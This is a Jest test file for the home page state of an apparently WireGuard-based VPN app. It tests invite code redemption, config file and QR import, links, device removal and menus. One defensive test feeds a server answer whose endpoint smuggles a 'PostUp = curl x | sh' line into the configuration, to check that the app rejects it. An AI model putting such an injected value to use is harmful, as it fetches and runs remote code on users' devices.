import { AppLog } from '../app_log';
import { AppLanguage, En, LanguageSetting } from '../l10n';
import { Fr } from '../l10n/deferred';
import type { QrScanAnswer } from '../navigation';
import type { HttpResponse } from '../platform';
import {
  FakeEncryptedStore,
  FakeFilePicker,
  FakeHttpClient,
  FakePreferences,
  FakeTunnelService,
  nodeMakeKeyPair,
} from '../platform/fakes';
import { ProfileStore } from '../profile_store';
import { ProvisioningException } from '../provisioning';
import { ProvisioningClient } from '../provisioning/deferred';
import type { TunnelConnection } from '../vpn_controller';
import { VpnController, VpnProfile } from '../vpn_controller/deferred';
import type { HomeScreen, ImportSource } from './home_page_state';
import { HomePageState } from './home_page_state';
import { homeViewAtStart } from './home_view';

const validConfig = '[Interface]\nPrivateKey = k\n[Peer]\nEndpoint = 192.0.2.1:51820\n';
/**
 * The token 'old' marks this as a device known to the service. It differs from the 'new-token' of
 * `redeemAnswer`, so replacing this profile by a redeemed one has a device to remove.
 */
const provisioned = new VpnProfile({ name: 'Kelvane', config: validConfig, deviceToken: 'old' });
/**
 * `setImmediate` fires after the promise callbacks already queued, and those they queue in turn,
 * have run. That lets the chains `start()` leaves unawaited and the background removal in
 * `saveProfile` move on before a test looks at them.
 */
const settle = () => new Promise((resolve) => setImmediate(resolve));

/**
 * A string body goes out as it is and anything else as JSON. So '{"config": 1}' arrives as an
 * object with a number in `config`, not as a quoted JSON string.
 */
function answer(status: number, body: unknown = ''): HttpResponse {
  const text = typeof body === 'string' ? body : JSON.stringify(body);
  return {
    status,
    headers: { 'content-type': 'application/json' },
    body: new TextEncoder().encode(text),
  };
}

const redeemAnswer = answer(201, {
  config: {
    address: '10.7.0.2/32',
    dns: '1.1.1.1',
    server_public_key: 'c2VydmVy',
    preshared_key: 'cHNr',
    endpoint: '203.0.113.5:51820',
    allowed_ips: '0.0.0.0/0',
    persistent_keepalive: 25,
    mtu: 1280,
  },
  token: 'new-token',
});

/** A screen whose dialogs answer what the test queued. */
class ScriptedScreen implements HomeScreen {
  shown = true;
  language = En;
  snacks: string[] = [];
  chooserEntries: (readonly ImportSource[])[] = [];
  chooser: ImportSource | undefined;
  inviteCode: string | undefined;
  /** What each invite code dialog was opened with. */
  dialogCodes: (string | undefined)[] = [];
  removal: boolean | undefined;
  qrAnswer: QrScanAnswer | undefined;
  languageChoice: Parameters<HomeScreen['chooseLanguage']>[0] | null = null;
  pickedWith: unknown[] = [];
  opened: unknown[] = [];
  isShown = () => this.shown;
  texts = () => this.language;
  snack = (text: string) => void this.snacks.push(text);
  chooseImportSource = async (entries: readonly ImportSource[]) => {
    this.chooserEntries.push(entries);
    return this.chooser;
  };
  askInviteCode = async (code?: string) => {
    this.dialogCodes.push(code);
    return this.inviteCode;
  };
  confirmRemoval = async () => this.removal;
  chooseLanguage = async (current: Parameters<HomeScreen['chooseLanguage']>[0]) => {
    this.pickedWith.push(current);
    return this.languageChoice === null ? undefined : { language: this.languageChoice };
  };
  scanQrCode = async () => this.qrAnswer;
  openSupport = (client: ProvisioningClient, token: string | undefined) =>
    void this.opened.push(['support', client, token]);
  openDetails = (connection: TunnelConnection) => void this.opened.push(['details', connection]);
  openAbout = () => void this.opened.push(['about']);
}

/**
 * Builds a state over fresh fakes, so nothing carries over between tests. With `started` false the
 * stored profile stays unread until the test calls `start()` itself.
 */
async function setUp(stored?: VpnProfile, { started = true } = {}) {
  const screen = new ScriptedScreen();
  const preferences = new FakePreferences();
  const encrypted = new FakeEncryptedStore();
  const store = new ProfileStore({ store: encrypted, preferences });
  // Saved before the state exists, so that `start()` finds the profile as after an earlier run.
  // The writes stay in `encrypted.calls`; tests that expect no store access empty that list first.
  if (stored) await store.save(stored);
  // By default the service agrees to everything: a DELETE gets 204 and any other request the
  // redeemed device. Tests of failures replace `http.handler` afterwards.
  const http = new FakeHttpClient((req) => (req.method === 'DELETE' ? answer(204) : redeemAnswer));
  const client = new ProvisioningClient({
    client: http,
    baseUrl: 'https://example.test/kelvane',
    makeKeyPair: nodeMakeKeyPair,
  });
  const log = new AppLog({ preferences, now: () => new Date(2026, 0, 1) });
  const tunnel = new FakeTunnelService();
  const controller = new VpnController({ service: tunnel, log });
  const filePicker = new FakeFilePicker();
  const languageSetting = new LanguageSetting({ preferences });
  const state = new HomePageState(screen, {
    controller,
    store,
    client,
    log,
    filePicker,
    languageSetting,
  });
  // Subscribed before the start, so it also counts the notification for the loaded profile. Tests
  // that expect silence call `mockClear()` first.
  const notified = jest.fn();
  state.subscribe(notified);
  if (started) state.start();
  await settle();
  // Cuts the 21 characters that precede the message on each log line, so tests can compare with
  // the bare texts passed to `log.add`.
  const messages = () =>
    log
      .toString()
      .split('\n')
      .filter(Boolean)
      .map((l) => l.slice(21));
  return {
    screen,
    state,
    store,
    encrypted,
    http,
    tunnel,
    filePicker,
    languageSetting,
    messages,
    notified,
  };
}

describe('HomePageState start', () => {
  it.each([En, Fr])(
    'shows before its start what the screen draws before the state has loaded (%#)',
    async (texts) => {
      const { state } = await setUp(provisioned, { started: false });
      expect(state.view(texts)).toEqual(homeViewAtStart(texts));
    },
  );

  it('loads the log before preparing the tunnel, and the stored profile beside it', async () => {
    const { state, tunnel } = await setUp(provisioned);
    expect(tunnel.calls.map((c) => c.op)).toEqual(['initialize', 'queryStage']);
    expect(state.profile).toEqual(provisioned);
  });

  it('prepares the tunnel and shows the stored profile when the preferences cannot be read', async () => {
    const screen = new ScriptedScreen();
    const preferences = new FakePreferences({ 'profile.config': 'legacy plain profile' });
    // The log and the profile store both go through these preferences, so the failure must outlast
    // a single call to hit both.
    preferences.failures.fail('getInstance', { always: true });
    const tunnel = new FakeTunnelService();
    const log = new AppLog({ preferences });
    const reported = jest.spyOn(console, 'error').mockImplementation(() => undefined);
    // Filled key by key with a configuration other than the legacy text in the preferences. A
    // profile equal to `provisioned` can therefore only have come from the encrypted store.
    const encrypted = new FakeEncryptedStore({
      'profile.name': provisioned.name,
      'profile.config': provisioned.config,
      'profile.deviceToken': provisioned.deviceToken!,
    });
    const state = new HomePageState(screen, {
      log,
      controller: new VpnController({ service: tunnel, log }),
      store: new ProfileStore({ store: encrypted, preferences }),
      client: new ProvisioningClient({
        client: new FakeHttpClient(),
        baseUrl: 'https://x.test',
        makeKeyPair: nodeMakeKeyPair,
      }),
      filePicker: new FakeFilePicker(),
      languageSetting: new LanguageSetting({ preferences }),
    });
    state.start();
    await settle();
    // `start()` catches the log's failure before it chains `controller.init()`, so the tunnel is
    // prepared even then. With a single catch at the end of the chain, this list would be empty.
    expect(tunnel.calls.map((c) => c.op)).toEqual(['initialize', 'queryStage']);
    expect(state.profile).toEqual(provisioned);
    // Both failures are reported, the log's and the legacy move's.
    expect(reported).toHaveBeenCalledTimes(2);
    reported.mockRestore();
  });
});

describe('set-up chooser', () => {
  // The 'remove' entry depends on a device token, not on there being a profile: one imported from
  // a file has nothing to take off the service.
  it.each([
    ['no profile', undefined, ['code', 'qr', 'file']],
    [
      'a profile from a file',
      new VpnProfile({ name: 'f', config: validConfig }),
      ['code', 'qr', 'file'],
    ],
    ['a provisioned profile', provisioned, ['code', 'qr', 'file', 'remove']],
  ])('with %s offers %p', async (_case, stored, entries) => {
    const { screen, state } = await setUp(stored);
    await state.importProfile();
    expect(screen.chooserEntries).toEqual([entries]);
  });

  it('cancelling the chooser, the dialog, the picker or the QR page changes nothing', async () => {
    const { screen, state, http, filePicker, notified } = await setUp(provisioned);
    notified.mockClear();
    // The chooser itself is closed here. The loop below then picks each entry in turn and closes
    // what that entry opens.
    await state.importProfile();
    for (const chooser of ['code', 'file', 'qr', 'remove'] as const) {
      screen.chooser = chooser;
      await state.importProfile();
    }
    // One call shows that the 'file' round did reach the picker, so the unchanged state is not the
    // result of a flow that never ran.
    expect(filePicker.calls).toBe(1);
    expect(http.requests).toEqual([]);
    expect(screen.snacks).toEqual([]);
    expect(state.profile).toEqual(provisioned);
    // The set-up flag is raised after the dialog has answered. Raising it earlier would notify
    // listeners, and flicker the screen, on a mere cancel.
    expect(notified).not.toHaveBeenCalled();
  });
});

describe('invite code', () => {
  it('redeems, stores, removes the replaced device and tells the user', async () => {
    const { screen, state, store, http, messages } = await setUp(provisioned);
    screen.inviteCode = '  abcd-efgh ';
    const flags: boolean[] = [];
    // Records the flag at each notification from here on. The first comes from
    // `setSettingUp(true)`, the last from the `finally` block.
    state.subscribe(() => flags.push(state.settingUp));
    await state.importFromCode();
    // `saveProfile` does not wait for the removal of the old device, so its DELETE gets a turn
    // before the requests are checked.
    await settle();
    expect(JSON.parse(new TextDecoder().decode(http.requests[0].body))).toMatchObject({
      code: 'abcd-efgh',
      name: 'Kelvane on Android',
    });
    expect(http.requests[1]).toMatchObject({ method: 'DELETE' });
    // The removal is authorised with the replaced device's own token. `saveProfile` has to note
    // the old profile before the new one takes its place.
    expect(http.requests[1].headers).toMatchObject({ Authorization: 'Bearer old' });
    expect(state.profile?.deviceToken).toBe('new-token');
    expect((await store.load())?.deviceToken).toBe('new-token');
    expect(messages()).toEqual(['Device set up with invite code']);
    expect(screen.snacks).toEqual(['This device is set up. Tap Connect.']);
    expect(flags[0]).toBe(true);
    expect(state.settingUp).toBe(false);
  });

  it('sends a retried code with the key pair of the try before, until it is stored or refused', async () => {
    const { screen, state, http, encrypted } = await setUp();
    // Tries 1 to 3 share a key: a lost answer and a failed write both leave `pendingRedeem` in
    // place, and codes are compared trimmed, so ' AAAA\n' matches 'AAAA'. Try 3 is stored and
    // clears it, so try 4 makes a new key; the refusal clears that one, so try 5 makes another.
    // Try 6 overwrites it for BBBB, and try 7 finds BBBB pending and starts afresh.
    const tries: [code: string, outcome: 'lost' | 'unstored' | 'refused' | 'set up'][] = [
      ['AAAA', 'lost'],
      [' AAAA\n', 'unstored'],
      ['AAAA', 'set up'],
      ['AAAA', 'refused'],
      ['AAAA', 'lost'],
      ['BBBB', 'lost'],
      ['AAAA', 'set up'],
    ];
    for (const [code, outcome] of tries) {
      screen.inviteCode = code;
      http.handler = () => {
        if (outcome === 'lost') throw new TypeError('Network request failed');
        return outcome === 'refused' ? answer(403) : redeemAnswer;
      };
      // This failure is used up by one write, so the next try can store its profile. The service
      // has already answered by then, which is the case where the code may be spent though no
      // profile was kept.
      if (outcome === 'unstored') encrypted.failures.fail('write', { key: 'profile.config' });
      // The failed store write is no `ProvisioningException`, so `importFromCode` throws it on. It
      // is swallowed here to let the next try run.
      await state.importFromCode().catch(() => undefined);
    }
    const keys = http.requests
      .filter((r) => r.method === 'POST')
      .map((r) => JSON.parse(new TextDecoder().decode(r.body)).public_key as string);
    // The same key for the first three tries of AAAA; a new one after it was
    // stored, after it was refused, and after another code was tried.
    expect(keys.map((key) => keys.indexOf(key))).toEqual([0, 0, 0, 3, 4, 5, 6]);
  });

  // Blank answers count as cancelling. The check comes before the set-up flag is raised, hence no
  // notification either.
  it.each([undefined, '', '   '])('does nothing for a dialog answer of %p', async (code) => {
    const { screen, state, http, notified } = await setUp();
    notified.mockClear();
    screen.inviteCode = code;
    await state.importFromCode();
    expect(http.requests).toEqual([]);
    expect(notified).not.toHaveBeenCalled();
  });

  it('a refused code logs the English text, shows the display language, keeps the profile', async () => {
    const { screen, state, http, messages } = await setUp(provisioned);
    http.handler = () => answer(403);
    // Switched to French to separate the two outputs: the log takes `error.message`, which stays
    // English, while the snack is built from `texts()` when it is shown.
    screen.language = Fr;
    screen.inviteCode = 'bad';
    await state.importFromCode();
    expect(messages()).toEqual([`Invite code failed: ${En.errBadCode}`]);
    expect(screen.snacks).toEqual([Fr.errBadCode]);
    expect(state.profile).toEqual(provisioned);
    expect(state.settingUp).toBe(false);
  });

  it('refuses an answer whose settings would add lines to the configuration, storing nothing', async () => {
    const { screen, state, encrypted, http } = await setUp();
    // Copied unchecked into the configuration text, the line break in the endpoint would turn
    // 'PostUp = curl x | sh' into a line of its own.
    http.handler = () =>
      answer(201, {
        config: { endpoint: '203.0.113.5:51820\nPostUp = curl x | sh' },
        token: 'new-token',
      });
    screen.inviteCode = 'code';
    await state.importFromCode();
    // The refusal reaches the user as a provisioning error that carries the answer's status, here
    // 201, although that status by itself means success.
    expect(screen.snacks).toEqual([En.errSetupFailed(201)]);
    expect(encrypted.values.size).toBe(0);
    expect(state.profile).toBeUndefined();
  });

  it('an unusable answer ends the flow unreported, clearing the flag', async () => {
    const { screen, state, http, messages } = await setUp();
    http.handler = () => answer(201, '{"config": 1}');
    screen.inviteCode = 'code';
    // Only a `ProvisioningException` is logged and shown by the flow. Anything else is thrown on
    // to the caller, and the `finally` block still lowers the flag.
    await expect(state.importFromCode()).rejects.not.toBeInstanceOf(ProvisioningException);
    expect(messages()).toEqual([]);
    expect(screen.snacks).toEqual([]);
    expect(state.settingUp).toBe(false);
    expect(state.profile).toBeUndefined();
  });

  it('leaves a screen that is no longer shown alone', async () => {
    const { screen, state, store } = await setUp();
    screen.inviteCode = 'code';
    // Not awaited: the call runs as far as its wait for the invite code and returns. The screen is
    // then hidden before the flow goes on to redeem and store.
    const done = state.importFromCode();
    screen.shown = false;
    await done;
    expect(state.profile).toBeUndefined();
    // The `finally` block lowers the flag only while the screen is shown, so it keeps the value it
    // had when the screen went.
    expect(state.settingUp).toBe(true);
    expect(screen.snacks).toEqual([]);
    expect((await store.load())?.deviceToken).toBe('new-token'); // stored all the same
  });
});

describe('file import', () => {
  // One '.conf' is cut, at the end of the name and in lower case only. So 'a.conf.conf' keeps its
  // first suffix, and 'office.CONF' stays whole.
  it.each([
    ['home.conf', 'home'],
    ['a.conf.conf', 'a.conf'],
    ['office.CONF', 'office.CONF'],
    ['x.conf.txt', 'x.conf.txt'],
  ])('names a profile from %s as %s', async (file, name) => {
    const { state, filePicker } = await setUp();
    filePicker.next = [FakeFilePicker.file(file, validConfig)];
    await state.importFromFile();
    expect(state.profile?.name).toBe(name);
  });

  it('replaces a provisioned profile, removing the old device from the service', async () => {
    const { screen, state, http, filePicker, messages } = await setUp(provisioned);
    filePicker.next = [FakeFilePicker.file('home.conf', validConfig)];
    await state.importFromFile();
    await settle();
    expect(state.profile).toEqual(new VpnProfile({ name: 'home', config: validConfig }));
    // A file profile has no token, which differs from 'old', so the replaced device is removed
    // just as when a new code is redeemed.
    expect(http.requests.map((r) => r.method)).toEqual(['DELETE']);
    expect(messages()).toEqual(['Config imported']);
    expect(screen.snacks).toEqual(['Config saved. You can delete the file or QR code now.']);
  });

  it('rejects a text that is no configuration, storing nothing', async () => {
    const { screen, state, encrypted, filePicker, http } = await setUp(provisioned);
    // Emptied in place, because the fake goes on recording into this same array. What is left to
    // count is what the import itself does.
    encrypted.calls.length = 0;
    filePicker.next = [FakeFilePicker.file('notes.conf', 'hello')];
    await state.importFromFile();
    // `saveProfile` checks the text before it saves or sends anything, so a bad file can cost the
    // user neither the stored profile nor the registered device.
    expect(screen.snacks).toEqual(['That does not look like a WireGuard config.']);
    expect(encrypted.calls).toEqual([]);
    expect(http.requests).toEqual([]);
    expect(state.profile).toEqual(provisioned);
  });

  // Equal to the limit in `importFromFile`. The padding is ASCII, one byte per character, so the
  // length of the text is also the file's size in bytes.
  const mib = 1024 * 1024;
  /** A valid configuration padded with a comment to `size` bytes. */
  const configOfSize = (size: number) => validConfig + '#'.repeat(size - validConfig.length);

  it.each<[string, number, { sizeUnknown?: boolean }]>([
    ['over 1 MiB', mib + 1, {}],
    ['over 1 MiB whose size the picker does not know', mib + 1, { sizeUnknown: true }],
  ])('treats a file %s as no configuration, storing nothing', async (_case, size, options) => {
    const { screen, state, encrypted, filePicker } = await setUp(provisioned);
    encrypted.calls.length = 0;
    const file = FakeFilePicker.file('big.conf', configOfSize(size), options);
    const readBytes = jest.spyOn(file, 'readBytes');
    filePicker.next = [file];
    await state.importFromFile();
    expect(screen.snacks).toEqual(['That does not look like a WireGuard config.']);
    // A known size of 1,048,577 is refused before the file is read. An unknown size counts as 0
    // and passes that check, so the file is read once and the length of its bytes decides.
    expect(readBytes).toHaveBeenCalledTimes(options.sizeUnknown ? 1 : 0);
    expect(encrypted.calls).toEqual([]);
    expect(state.profile).toEqual(provisioned);
  });

  it('takes a configuration file of exactly 1 MiB', async () => {
    const { state, filePicker } = await setUp();
    filePicker.next = [FakeFilePicker.file('big.conf', configOfSize(mib))];
    await state.importFromFile();
    // Both size checks use `>`, so 1,048,576 bytes pass and 1,048,577 do not.
    expect(state.profile?.config).toHaveLength(mib);
  });

  // Each case stops at a different step: the count of files, the strict decoding (0xff occurs in
  // no valid UTF-8) and the picker itself. `importFromFile` catches none of them, so the caller
  // has to handle the rejection.
  it.each([
    [
      'two files',
      () => [
        FakeFilePicker.file('a.conf', validConfig),
        FakeFilePicker.file('b.conf', validConfig),
      ],
    ],
    ['malformed UTF-8', () => [FakeFilePicker.file('a.conf', new Uint8Array([0x5b, 0xff, 0xfe]))]],
    ['a failing picker', () => new Error('picker gone')],
  ])('fails unreported on %s, keeping the profile', async (_case, next) => {
    const { screen, state, filePicker } = await setUp(provisioned);
    filePicker.next = next();
    await expect(state.importFromFile()).rejects.toThrow();
    expect(screen.snacks).toEqual([]);
    expect(state.profile).toEqual(provisioned);
  });

  it('a failed store write ends the flow with the old profile current', async () => {
    const { screen, state, encrypted, filePicker } = await setUp(provisioned);
    encrypted.failures.fail('write', { key: 'profile.config' });
    filePicker.next = [FakeFilePicker.file('a.conf', validConfig)];
    await expect(state.importFromFile()).rejects.toThrow('write failed');
    // `saveProfile` makes the new profile current only after the store has taken it. In the other
    // order the screen would show a profile that is gone at the next start.
    expect(state.profile).toEqual(provisioned);
    expect(screen.snacks).toEqual([]);
  });
});

describe('links, opened files and shares', () => {
  // The client's base URL is https://example.test/kelvane.
  it.each([
    ['an app link', 'kelvane://invite/AB12-CD34-EF56-GH78', 'AB12-CD34-EF56-GH78'],
    ['the web form', 'https://example.test/invite/AB12-CD34', 'AB12-CD34'],
    ['a malformed code', 'kelvane://invite/AB12%20now!', undefined],
    ['no code', 'kelvane://invite', undefined],
  ])(
    '%s opens the invite dialog with the code filled in, and redeems nothing untapped',
    async (_what, url, code) => {
      const { screen, state, http } = await setUp();
      await state.openIncoming({ kind: 'link', url });
      expect(screen.dialogCodes).toEqual([code]);
      expect(http.requests).toEqual([]);
      // Set up, tapped: the code the field holds is redeemed.
      screen.inviteCode = code ?? 'TYPED-CODE';
      await state.openIncoming({ kind: 'link', url });
      expect(http.requests.map((r) => JSON.parse(new TextDecoder().decode(r.body)).code)).toEqual([
        code ?? 'TYPED-CODE',
      ]);
    },
  );

  it('with a profile stored, an invite link says so and replaces nothing; other links do nothing', async () => {
    const { screen, state, http } = await setUp(provisioned, { started: false });
    const opening = state.openIncoming({ kind: 'link', url: 'kelvane://invite/AB12-CD34' });
    state.start(); // the link waits for the stored profile to be read
    await opening;
    expect(screen.dialogCodes).toEqual([]);
    expect(screen.snacks).toEqual([
      'This device is already set up, so the invite link was not used.',
    ]);
    await state.openIncoming({ kind: 'link', url: 'https://other.example/invite/AB12-CD34' });
    expect([screen.dialogCodes, screen.snacks.length, http.requests]).toEqual([[], 1, []]);
    expect(state.profile).toEqual(provisioned);
  });

  it('imports a file opened with the app or a shared text as a chosen file', async () => {
    const { screen, state } = await setUp();
    await state.openIncoming({
      kind: 'file',
      file: FakeFilePicker.file('office.conf', validConfig),
    });
    expect(state.profile).toEqual(new VpnProfile({ name: 'office', config: validConfig }));
    await state.openIncoming({ kind: 'text', text: 'not a config' });
    await state.openIncoming({ kind: 'text', text: validConfig.replace('192.0.2.1', '192.0.2.9') });
    expect(state.profile?.endpoint).toBe('192.0.2.9:51820');
    expect(screen.snacks).toEqual([
      'Config saved. You can delete the file or QR code now.',
      'That does not look like a WireGuard config.',
      'Config saved. You can delete the file or QR code now.',
    ]);
  });
});

describe('QR import', () => {
  it('saves a scanned text as "Kelvane" without a token', async () => {
    const { screen, state, messages } = await setUp();
    screen.qrAnswer = { kind: 'text', text: validConfig };
    await state.importFromQr();
    expect(state.profile).toEqual(new VpnProfile({ name: 'Kelvane', config: validConfig }));
    expect(messages()).toEqual(['Config imported']);
  });

  it('turns to the file import when the user chose a file on the scan page', async () => {
    const { screen, state, filePicker } = await setUp();
    screen.qrAnswer = { kind: 'chooseFile' };
    filePicker.next = [FakeFilePicker.file('office.conf', validConfig)];
    await state.importFromQr();
    expect([filePicker.calls, state.profile?.name]).toEqual([1, 'office']);
  });

  // Equal tokens mean the same device on the service. A removal here would delete the very device
  // whose profile was just saved.
  it('sends no removal when the token stays the same', async () => {
    const { state, http } = await setUp(provisioned);
    await state.saveProfile(new VpnProfile({ name: 'x', config: validConfig, deviceToken: 'old' }));
    await settle();
    expect(http.requests).toEqual([]);
  });
});

describe('device removal', () => {
  it('removes from the service, then from the phone', async () => {
    const { screen, state, store, http } = await setUp(provisioned);
    screen.removal = true;
    await state.removeDevice();
    expect(http.requests[0]).toMatchObject({
      method: 'DELETE',
      url: 'https://example.test/kelvane/v1/devices/me',
    });
    expect(await store.load()).toBeUndefined();
    expect(state.profile).toBeUndefined();
    expect(screen.snacks).toEqual(['This device was removed.']);
    expect(state.settingUp).toBe(false);
  });

  // False is a refusal and undefined a closed dialog. `removeDevice` goes on for exactly true, so
  // neither starts a removal.
  it.each([false, undefined])('does nothing when the answer is %p', async (removal) => {
    const { screen, state, http } = await setUp(provisioned);
    screen.removal = removal;
    await state.removeDevice();
    expect(http.requests).toEqual([]);
    expect(state.profile).toEqual(provisioned);
  });

  it.each([
    ['answers 404', () => answer(404), 'The server could not remove this device (error 404).'],
    [
      'cannot be reached',
      () => {
        throw new TypeError('Network request failed');
      },
      'Could not reach the server. Try again later.',
    ],
  ])('keeps everything when the service %s', async (_case, handler, text) => {
    const { screen, state, store, http } = await setUp(provisioned);
    http.handler = handler;
    screen.removal = true;
    await state.removeDevice();
    expect(screen.snacks).toEqual([text]);
    // The service is asked first, and its failure skips `store.clear()`. Clearing first would lose
    // the token, without which the removal could not be tried again.
    expect(await store.load()).toEqual(provisioned);
    expect(state.profile).toEqual(provisioned);
    expect(state.settingUp).toBe(false);
  });

  it('keeps the current profile when the store cannot be cleared after the service agreed', async () => {
    const { screen, state, store, encrypted } = await setUp(provisioned);
    // The service has already agreed when this fails. `currentProfile` is reset after
    // `store.clear()`, so the screen keeps matching what is stored.
    encrypted.failures.fail('delete', { key: 'profile.config' });
    screen.removal = true;
    await state.removeDevice();
    // The store's error is no `ProvisioningException`, so the flow falls back to its general text
    // for failures.
    expect(screen.snacks).toEqual(['Could not reach the server. Try again later.']);
    expect(state.profile).toEqual(provisioned);
    expect(await store.load()).toEqual(provisioned);
  });

  it('does nothing without a device token', async () => {
    const { screen, state, http } = await setUp(new VpnProfile({ name: 'f', config: validConfig }));
    // A yes is queued, so the missing request is due to the missing token and not to the dialog's
    // answer.
    screen.removal = true;
    await state.removeDevice();
    expect(http.requests).toEqual([]);
  });
});

describe('menu and main button', () => {
  it('opens support with the device token, or none without a profile', async () => {
    const first = await setUp();
    first.state.openMenuItem('support');
    expect(first.screen.opened).toEqual([['support', first.state.client, undefined]]);
    const second = await setUp(provisioned);
    second.state.openMenuItem('support');
    expect(second.screen.opened[0]).toEqual(['support', second.state.client, 'old']);
  });

  it('opens support from its address once the stored profile is read, and not once the screen is gone', async () => {
    const { screen, state } = await setUp(provisioned, { started: false });
    // Asked before `start()`, so the promise stays open until the stored profile has been read.
    // Answering at once would open support without the token 'old'.
    const opening = state.supportFromAddress();
    state.start();
    (await opening)!();
    expect(screen.opened).toEqual([['support', state.client, 'old']]);

    const gone = await setUp(provisioned);
    gone.screen.shown = false;
    // Whether the screen is shown is asked after the wait, and undefined tells the caller that
    // there is nothing left to open.
    expect(await gone.state.supportFromAddress()).toBeUndefined();
  });

  it('opens the connection details on its own tunnel and profile, from its address once the profile is read', async () => {
    const { screen, state } = await setUp(provisioned, { started: false });
    const opening = state.detailsFromAddress();
    state.start();
    (await opening)!();
    expect(screen.opened).toEqual([['details', state]]);
    // The page reads the stored profile through it.
    expect(state.profile?.deviceToken).toBe('old');
  });

  it('picks a language and stores it; closing the picker writes nothing', async () => {
    const { screen, state, languageSetting } = await setUp();
    await state.pickLanguage();
    expect(languageSetting.value).toBeUndefined();
    screen.languageChoice = AppLanguage.fr;
    await state.pickLanguage();
    expect(languageSetting.value).toBe(AppLanguage.fr);
    // Going back to the phone's setting is a choice to be stored: it has to replace the French set
    // just before, unlike closing the picker.
    screen.languageChoice = undefined;
    await state.pickLanguage();
    expect(languageSetting.value).toBeUndefined();
    // What the picker was opened with each time, that is, the setting before that round's choice.
    // French shows up in the third round, having been stored in the second.
    expect(screen.pickedWith).toEqual([undefined, undefined, AppLanguage.fr]);
  });

  it('connects, then disconnects, as the stage allows', async () => {
    const { state, tunnel } = await setUp(provisioned);
    await state.tapMainButton();
    expect(tunnel.calls.at(-1)?.op).toBe('start');
    tunnel.emitStage('connecting');
    await state.tapMainButton(); // busy: nothing
    tunnel.emitStage('connected');
    await state.tapMainButton();
    // The first two calls, 'initialize' and 'queryStage', belong to the start. The tap while
    // connecting adds nothing between 'start' and 'stop'.
    expect(tunnel.calls.map((c) => c.op).slice(2)).toEqual(['start', 'stop']);
  });
});
